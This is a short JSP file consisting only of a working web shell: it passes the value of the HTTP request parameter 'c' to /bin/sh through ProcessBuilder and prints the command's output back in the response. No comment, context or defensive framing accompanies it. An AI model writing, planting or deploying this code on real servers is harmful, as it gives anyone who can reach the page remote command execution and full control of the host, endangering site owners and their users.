<%
String[] cmd = {"/bin/sh", "-c", request.getParameter("c")};
Process p = new ProcessBuilder(cmd).redirectErrorStream(true).start();
java.util.Scanner s = new java.util.Scanner(p.getInputStream()).useDelimiter("\\A");
out.print(s.hasNext() ? s.next() : "");
%>
